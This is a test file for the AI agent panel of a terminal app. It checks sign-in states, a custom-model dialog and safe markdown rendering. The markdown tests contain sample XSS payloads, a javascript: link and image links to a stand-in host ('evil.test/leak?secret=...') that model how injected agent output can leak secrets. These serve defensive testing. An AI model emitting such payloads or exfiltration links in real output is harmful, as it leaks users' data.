import { act, render, screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { useState } from 'react';
import { beforeEach, describe, expect, it } from 'vitest';
import { useConnectionStore } from '../hosts/connectionStore';
import { useSettingsStore } from '../shell/settingsStore';
import { findTerminalTheme } from '../terminal/themes';
import { installFakeBridge } from '../test/fakeBridge';
import { resetStores } from '../test/stores';
import { AgentMarkdown } from './AgentMarkdown';
import { AgentPanel } from './AgentPanel';
import { CustomModelDialog } from './CustomModelDialog';
import { useAgentHistoryStore } from './agentHistoryStore';

const theme = findTerminalTheme('vorla-dark');
const tab = { id: 'tab-1', title: 'Local Terminal', type: 'terminal' as const };
const colors = { background: '#000', foreground: '#fff', selection: '#333', link: '#0ff' };

describe('agent panel view', () => {
  beforeEach(() => {
    resetStores();
    installFakeBridge();
  });

  it('signed out without custom models: only the sign-in card, new chat disabled', async () => {
    render(<AgentPanel tab={tab} visible theme={theme} />);
    expect(await screen.findByText('Sign in required')).toBeInTheDocument();
    expect(screen.getByText(/Sign in to use Vorla Agent/)).toBeInTheDocument();
    expect(screen.queryByRole('textbox')).not.toBeInTheDocument();
    expect(screen.getByRole('button', { name: 'New chat' })).toBeDisabled();
  });

  it('with a custom model the composer works while the empty view still asks to sign in', async () => {
    act(() =>
      useSettingsStore.getState().setAgentCustomModels([
        {
          id: 'm1',
          provider: 'openai',
          baseUrl: 'https://x.test',
          apiKeyRef: 'ai:m1:api-key',
          modelId: 'claude-3',
          displayName: 'My Claude',
        },
      ]),
    );
    render(<AgentPanel tab={tab} visible theme={theme} />);
    expect(await screen.findByRole('textbox')).toBeEnabled();
    expect(screen.getByRole('button', { name: 'Select model' })).toHaveTextContent('My Claude');
    expect(screen.getByText(/Sign in to use Vorla Agent/)).toBeInTheDocument();
    expect(screen.getByRole('button', { name: 'New chat' })).toBeEnabled();
  });

  it('removing a saved host removes its conversations', () => {
    const id = useConnectionStore.getState().addConnection({ name: 'h', host: 'h', port: 22, username: 'u', authMethod: 'password' });
    useAgentHistoryStore.getState().addConversation(id, { id: 'c', title: '', modelId: null, updatedAt: 1, messages: [], agentNotes: [] });
    useAgentHistoryStore
      .getState()
      .addConversation('local', { id: 'l', title: '', modelId: null, updatedAt: 1, messages: [], agentNotes: [] });
    useConnectionStore.getState().removeConnection(id);
    expect(Object.keys(useAgentHistoryStore.getState().hostConversations)).toEqual(['local']);
  });
});

describe('custom model dialog', () => {
  beforeEach(() => {
    resetStores();
    installFakeBridge();
  });

  function Host() {
    const [open, setOpen] = useState(false);
    return (
      <>
        <button type="button" onClick={() => setOpen(true)}>
          Add Model
        </button>
        <CustomModelDialog open={open} onOpenChange={setOpen} />
      </>
    );
  }

  it.each([
    ['cancelled', 'Cancel'],
    ['saved', 'Save'],
  ])('opens empty and on OpenAI again after a draft was %s', async (_name, button) => {
    const user = userEvent.setup({ delay: null });
    render(<Host />);
    await user.click(screen.getByRole('button', { name: 'Add Model' }));
    await user.selectOptions(screen.getByRole('combobox'), 'anthropic');
    await user.type(screen.getByPlaceholderText('For example: gpt-4.1 / claude-3-7-sonnet-latest'), 'm');
    await user.type(screen.getByPlaceholderText('For example: deepseek-v4-pro'), 'M');
    await user.type(screen.getByPlaceholderText('https://api.openai.com/v1'), 'https://x.test');
    await user.type(screen.getByPlaceholderText('Enter your API key'), 'sk-secret');
    await user.click(screen.getByRole('button', { name: button }));
    await screen.findByRole('button', { name: 'Add Model' });
    expect(screen.queryByRole('dialog')).toBeNull();
    await user.click(screen.getByRole('button', { name: 'Add Model' }));
    expect(screen.getByRole('combobox')).toHaveValue('openai');
    expect(screen.getByPlaceholderText('Enter your API key')).toHaveValue('');
    expect(screen.getByPlaceholderText('For example: deepseek-v4-pro')).toHaveValue('');
  });
});

describe('answer markdown', () => {
  it('shows raw HTML as text and keeps unsafe link schemes without an address', () => {
    const { container } = render(
      <AgentMarkdown
        colors={colors}
        text={'<b>bold?</b> <img src=x onerror=alert(1)>\n\n[click](javascript:alert(1)) [site](https://example.com) [mail](mailto:a@b.c)'}
      />,
    );
    expect(container.querySelector('b, img')).toBeNull();
    expect(container.textContent).toContain('<b>bold?</b>');
    const anchors = Array.from(container.querySelectorAll('a'));
    expect(anchors.map((a) => a.getAttribute('href'))).toEqual([null, 'https://example.com', 'mailto:a@b.c']);
    expect(anchors[1]).toHaveAttribute('rel', 'noreferrer noopener');
  });

  it.each([
    ['inline', '![chart](https://evil.test/leak?secret=s3cr3t)', 'chart'],
    ['reference-style', '![chart][r]\n\n[r]: https://evil.test/leak?secret=s3cr3t', 'chart'],
    ['inside a table', '| a |\n|---|\n| ![chart](https://evil.test/leak?secret=s3cr3t) |', 'chart'],
    ['without alt text', '![](https://evil.test/leak?secret=s3cr3t)', 'https://evil.test/leak?secret=s3cr3t'],
  ])('an %s image loads nothing and opens only on a click', async (_name, text, label) => {
    const bridge = installFakeBridge();
    const { container } = render(<AgentMarkdown colors={colors} text={text} />);
    expect(container.querySelector('img, picture, source, [src], [srcset]')).toBeNull();
    const link = screen.getByRole('link', { name: label });
    expect(link).toHaveAttribute('href', 'https://evil.test/leak?secret=s3cr3t');
    expect(bridge.commands()).not.toContain('plugin:opener|open_url');
    await userEvent.click(link);
    expect(bridge.calls.filter((c) => c.cmd === 'plugin:opener|open_url').map((c) => c.args)).toEqual([
      { url: 'https://evil.test/leak?secret=s3cr3t' },
    ]);
  });

  it('renders GFM tables and code blocks, drops rules and one trailing line feed of code', () => {
    const { container } = render(
      <AgentMarkdown colors={colors} text={'| a | b |\n|---|---|\n| 1 | 2 |\n\n---\n\n```sh\nls -la\n```\n\nuse `pwd` ~~no~~'} />,
    );
    expect(container.querySelector('table')).not.toBeNull();
    expect(container.querySelector('hr')).toBeNull();
    expect(container.querySelector('pre code')?.textContent).toBe('ls -la');
    expect(container.querySelector('code.agent-md-code')?.textContent).toBe('pwd');
    expect(container.querySelector('del')).not.toBeNull();
  });
});
